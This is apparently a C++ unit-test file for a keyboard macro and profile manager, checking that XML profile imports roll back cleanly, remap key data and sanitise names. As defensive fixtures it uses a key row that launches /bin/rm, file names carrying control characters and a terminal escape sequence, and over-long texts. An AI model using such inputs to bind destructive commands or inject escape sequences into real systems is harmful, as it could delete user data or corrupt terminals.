    EXPECT_EQ(empty.GetProfiles(profiles), 0);
}

TEST_F(ExchangeTest, AnImportThatFailsHalfWayLeavesTheStoreAsItWas)
{
    // The store refuses events of value 666; the file's macros each start with one.
    const std::wstring file = Path("k.db");
    // A database on disk rather than in memory, so a second SQLite connection can add the trigger
    // to the same data.
    DataStore onFile;
    ASSERT_TRUE(onFile.OpenDatabaseFile(file));
    const int kept = onFile.AddMacro(L"kept");
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(platform::ToUtf8(file).c_str(), &db), SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(db, "CREATE TRIGGER refuse BEFORE INSERT ON t_macrorecord WHEN NEW.value = 666 "
                               "BEGIN SELECT RAISE(ABORT, 'refused'); END;", nullptr, nullptr, nullptr), SQLITE_OK);
    sqlite3_close(db);

    // Three macros whose first event has value 666, so the failure comes while the import is
    // storing, not while it reads the text.
    const std::string text = ProfileText(3, 3, 2, "type='2' value='666'");
    const ProfileImport profile = ImportProfileText(onFile, text, L"p.xml", kKeys);
    EXPECT_EQ(profile.status, ImportStatus::StoreFailed);
    EXPECT_EQ(profile.profileId, 0);
    EXPECT_TRUE(profile.macros.empty());
    // An item with only value='666' is enough to reach the store and fail there.
    const MacroImport macro = ImportMacroText(onFile, "<macro><macroitems><item value='666'/></macroitems></macro>", L"m.xml");
    EXPECT_EQ(macro.status, ImportStatus::StoreFailed);
    EXPECT_EQ(macro.macro.id, 0);

    EXPECT_EQ(MacroNames(onFile), std::vector<std::wstring>{L"kept"});
    std::vector<ProfileData> profiles;
    EXPECT_EQ(onFile.GetProfiles(profiles), 0);
    std::vector<KeyMacroData> keys;
    // Profile id 1, which a stored profile would have taken, holds no keys.
    EXPECT_EQ(onFile.GetLayerAssignments(1, 0, keys), 0);
    EXPECT_EQ(onFile.AddMacro(L"next"), kept + 1) << "no ids were used up";
}

// In sent, macroValue is the key code to use; in KeyDataRows it holds the stored assignment's
// macro_value, which is the key data row id.
struct KeyDataRow {
    int macroValue = 0;
    std::wstring desc;
    std::wstring param;
    int type = 0;
};

// The key data row each key of the profile's normal layer points at, by key code.
std::map<int, KeyDataRow> KeyDataRows(DataStore& store, int profile)
{
    std::vector<KeyMacroData> keys;
    store.GetLayerAssignments(profile, 0, keys);
    std::map<int, KeyDataRow> rows;
    for (const KeyMacroData& k : keys) {
        KeyDataRow& row = rows[k.key_code];
        row.macroValue = k.macro_value;
        // The key's macro_value is the id of its key data row, and the row's texts and kind are
        // read into the map entry.
        store.GetKeyOtherData(k.macro_value, row.desc, row.param, row.type);
    }
    return rows;
}

// A program, an address, a text and a profile switch keep their texts in another database, in
// rows of that database; the switch goes to the profile of the same name there.
TEST_F(ExchangeTest, KeyDataTravelsWithTheKeys)
{
    ProfileData p;
    p.name = L"Work";
    const int work = store.AddProfile(p);
    p.name = L"Export";
    const int profile = store.AddProfile(p);
    // The importing database has rows and profiles of its own, so its ids differ.
    other.AddKeyOtherData(L"rm", L"/bin/rm", 8);
    // Rows 1 and 2 are taken here, so imported rows must get higher ids; adding First first makes
    // Work's id differ from the exporting store's.
    other.AddKeyOtherData(L"secret", L"", 10);
    p.name = L"First";
    other.AddProfile(p);
    p.name = L"Work";
    const int otherWork = other.AddProfile(p);

    // The texts carry &, <, quotes and non-ASCII letters to test escaping; the switch keeps the
    // exporting store's id of Work as its param.
    const KeyDataRow sent[] = {
        {41, L"gedit", L"/usr/bin/gedit", KeyKind::Launch},
        {42, L"example.org/a?b=1&c=<2>", L"", KeyKind::WebAddress},
        {43, L"Grüße, 世界 \"x\"", L"", KeyKind::TypeText},
        {44, L"Work", std::to_wstring(work), KeyKind::SwitchProfile},
    };
    // Each key, on code r.macroValue (41 to 44), points at a new row whose id becomes its
    // macro_value.
    for (const KeyDataRow& r : sent)
        store.SaveKeyAssignment(Key(profile, 0, r.macroValue, r.type, store.AddKeyOtherData(r.desc, r.param, r.type), r.desc));

    // kAgree lets the launch, address and text keys in.
    const ProfileImport imported = ImportProfileText(other, BuildProfileFile(store, profile, L"Export"), L"Export.xml", kKeys, kAgree);
    ASSERT_EQ(imported.status, ImportStatus::Imported);
    const std::map<int, KeyDataRow> rows = KeyDataRows(other, imported.profileId);
    ASSERT_EQ(rows.size(), std::size(sent));
    for (const KeyDataRow& r : sent) {
        SCOPED_TRACE(r.macroValue);
        const KeyDataRow& got = rows.at(r.macroValue);
        EXPECT_GT(got.macroValue, 2) << "a new row, not one that was there";
        EXPECT_EQ(got.type, r.type);
        EXPECT_EQ(got.desc, r.desc);
        // The switch's param is rewritten from the exporter's id of Work to otherWork; the other
        // kinds keep their param.
        EXPECT_EQ(got.param, r.type == KeyKind::SwitchProfile ? std::to_wstring(otherWork) : r.param);
    }
}

// Items of these kinds without usable texts are left out: their macro_value is a row id of the
// writer's database, and would run whatever row of this one has that id.
TEST_F(ExchangeTest, KeyDataItemsWithoutUsableTextsStoreNoKey)
{
    // Row 1 here launches /bin/rm; every item below names macro_value 1.
    other.AddKeyOtherData(L"rm", L"/bin/rm", 8);
    // 2049 characters is one past the 2048 kept, which key 48 shows still pass; the path is 1025
    // characters long.
    const std::string longText(2049, 'x');
    const std::string longPath = "/" + std::string(1024, 'p');
    // Seven items are left out. Keys 41 to 46 have no texts, empty texts, too long a text, too
    // long a path, a switch to a profile other lacks, and texts of control characters only. The
    // seventh is the second 47.
    const std::string text =
        "<profile><keyitems>"
        "<item key_code='41' macro_type='8' macro_value='1' macro_desc='gedit'/>"                 // older file: no texts
        "<item key_code='42' macro_type='9' macro_value='1' data_desc='' data_param=''/>"
        "<item key_code='43' macro_type='10' macro_value='1' data_desc='" + longText + "'/>"
        "<item key_code='44' macro_type='8' macro_value='1' data_desc='p' data_param='" + longPath + "'/>"
        "<item key_code='45' macro_type='11' macro_value='1' data_desc='Nowhere' data_param='1'/>"
        "<item key_code='46' macro_type='8' macro_value='1' data_desc='&#10;' data_param='&#9;'/>"
        "<item key_code='47' macro_type='10' macro_value='1' data_desc='ok'/>"
        "<item key_code='47' macro_type='10' macro_value='1'/>"                                   // left out: 'ok' stays
        "<item key_code='48' macro_type='10' macro_value='1' data_desc='" + longText.substr(1) + "'/>"
        "</keyitems></profile>";
    const ProfileImport imported = ImportProfileText(other, text, L"old.xml", kKeys, kAgree);
    ASSERT_EQ(imported.status, ImportStatus::Imported);
    const std::map<int, KeyDataRow> rows = KeyDataRows(other, imported.profileId);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows.at(47).desc, L"ok");
    EXPECT_EQ(rows.at(48).desc, std::wstring(2048, L'x'));
    EXPECT_EQ(imported.leftOut, 7);
    // Rows 2 and 3 went to keys 47 and 48, so the next row gets 4.
    EXPECT_EQ(other.AddKeyOtherData(L"", L"", 0), 4) << "only the stored keys added rows";
}

TEST_F(ExchangeTest, NamesFromFileNamesLoseControlCharactersAndExportsStayXml)
{
    ItemList profileList, macroList;
    Host host;
    ProfileManager profiles(other, profileList, host, host.session);
    ExchangeCommands commands(other, profiles, profileList, macroList, host);
    // The file name holds \x01, \x07 and an escape; the list names lose them but keep the space
    // and [1m.
    const std::string name = "Ev\x01il\x07 \x1B[1m";
    testenv::WriteFile(dir / (name + ".xml"), Fixture("profile.xml"));
    // The name is cut at the first dot of .m.xml, so the macro gets the same name as the profile.
    testenv::WriteFile(dir / (name + ".m.xml"), Fixture("macro.xml"));
    ASSERT_TRUE(commands.ImportProfile(Path(name + ".xml")));
    ASSERT_TRUE(commands.ImportMacro(Path(name + ".m.xml")));
    EXPECT_EQ(profileList.items.back().text, L"Evil [1m");
    EXPECT_EQ(macroList.items.back().text, L"Evil [1m");

    // Even a name that reached the store some other way is written as XML.
    other.RenameMacro(static_cast<int>(macroList.items.back().data), L"Bell\x07");
    // A bell character goes back in, through the store for the macro and through the list item for
    // the profile.
    profileList.ModifyItemString(0, L"Bell\x07");
    // ExportMacro acts on the selected macro, so the last one is selected first.
    macroList.SetCurSel(static_cast<int>(macroList.items.size()) - 1);
    ASSERT_TRUE(commands.ExportProfile(Path("out.xml")));
    ASSERT_TRUE(commands.ExportMacro(Path("out.m.xml")));
    for (const char* out : {"out.xml", "out.m.xml"}) {
        const std::string text = testenv::ReadFile(dir / out).value_or("");
        // Each file holds Bell without the bell, and no control character other than the tab, CR
        // and LF of its layout.
        EXPECT_NE(text.find("\"Bell\""), std::string::npos) << out;
        EXPECT_EQ(std::count_if(text.begin(), text.end(),
                                [](char c) { return static_cast<unsigned char>(c) < 0x20 && c != '\t' && c != '\r' && c != '\n'; }),
                  0) << out;
    }
}

// A file beyond the import limits says so; a full list shows the list's limit.
TEST_F(ExchangeTest, ImportBeyondTheLimitsOrWithTheProfileListFullSaysWhyAndChangesNothing)
{
    ItemList profileList, macroList;
    Host host;
    ProfileManager profiles(other, profileList, host, host.session);
    ExchangeCommands commands(other, profiles, profileList, macroList, host);
    testenv::WriteFile(dir / "Race.xml", Fixture("profile.xml"));
    // One macro more than kMaxImportMacros, refused as too much before the list is filled.
    testenv::WriteFile(dir / "Big.xml", ProfileText(1, kMaxImportMacros + 1, 1));

    EXPECT_FALSE(commands.ImportProfile(Path("Big.xml")));
    // Fills the profile list to kMaxProfiles with dummy items; the next import is refused with
    // texts 65 and 295 (Profile/Too many).
    while (profileList.GetItemCount() < ProfileManager::kMaxProfiles)
        profileList.AddString(L"x", 999, -1);
    EXPECT_FALSE(commands.ImportProfile(Path("Race.xml")));
    EXPECT_EQ(host.calls, (std::vector<std::wstring>{L"box Import/Too much 0", L"box Profile/Too many 0"}));
    // Neither refusal stored a profile or a macro.
    EXPECT_TRUE(MacroNames(other).empty());
    std::vector<ProfileData> stored;
    EXPECT_EQ(other.GetProfiles(stored), 0);
    EXPECT_TRUE(macroList.items.empty());
}

TEST_F(ExchangeTest, CommandsActOnTheLists)
{
    ItemList profileList, macroList;
    Host host;
    ProfileManager profiles(other, profileList, host, host.session);
    ExchangeCommands commands(other, profiles, profileList, macroList, host);

    // Nothing selected: a message, no file.
    EXPECT_FALSE(commands.ExportProfile(Path("p.xml")));
    EXPECT_FALSE(commands.ExportMacro(Path("m.xml")));
    // With nothing selected, each export shows a message made of texts 152 and 154, or 539 and
    // 540, and writes no file.
    EXPECT_EQ(host.calls, (std::vector<std::wstring>{L"system Export/Select a profile",
                                                     L"system Export macro/Select a macro"}));
    EXPECT_FALSE(testenv::ReadFile(dir / "p.xml").has_value());

    testenv::WriteFile(dir / "Race.v2.xml", Fixture("profile.xml"));
    host.calls.clear();
    // The file name gives Race. The fixture's two macros get ids 1 and 2 in the empty store, and
    // the last one added is selected.
    ASSERT_TRUE(commands.ImportProfile(Path("Race.v2.xml")));
    EXPECT_EQ(macroList.items, (Items{{L"Macro 1", 1}, {kUnicodeName, 2}}));
    EXPECT_EQ(macroList.sel, 1);
    EXPECT_EQ(profileList.items, (Items{{L"Race", 1}}));
    EXPECT_EQ(profileList.sel, 0);
    EXPECT_EQ(profiles.CurrentProfileId(), 1);
    EXPECT_EQ(other.GetActiveProfile(), 1);
    // The new profile becomes both current and active, and the host is told to reload and show
    // table 1.
    EXPECT_EQ(host.calls, (std::vector<std::wstring>{L"reload 1", L"table 1"}));

    ASSERT_TRUE(commands.ExportProfile(Path("again.xml")));
    // The export matches profile.xml with only the profile name changed, since the import named
    // the profile after the file.
    std::string expected = Fixture("profile.xml");
    expected.replace(expected.find("Gaming 配置"), std::string("Gaming 配置").size(), "Race");
    EXPECT_EQ(testenv::ReadFile(dir / "again.xml"), expected);

    testenv::WriteFile(dir / "Single.xml", Fixture("macro.xml"));
    ASSERT_TRUE(commands.ImportMacro(Path("Single.xml")));
    // A third macro, id 3, named Single after its file; index 2 selects it.
    EXPECT_EQ(macroList.items.back(), (ItemList::Item{L"Single", 3}));
    macroList.SetCurSel(2);
    ASSERT_TRUE(commands.ExportMacro(Path("Single out.xml")));
    std::string macroExpected = Fixture("macro.xml");
    // The fixture holds the name escaped and in UTF-8, so that is the form searched for.
    const std::string original = platform::ToUtf8(L"Ünïcode 宏 &amp; &lt;x&gt;");
    macroExpected.replace(macroExpected.find(original), original.size(), "Single");
    EXPECT_EQ(testenv::ReadFile(dir / "Single out.xml"), macroExpected);

    EXPECT_FALSE(commands.ImportProfile(Path("Single.xml")));  // a macro file is not a profile file
    // A profile file does not import as a macro either.
    EXPECT_FALSE(commands.ImportMacro(Path("Race.v2.xml")));
}

} // namespace
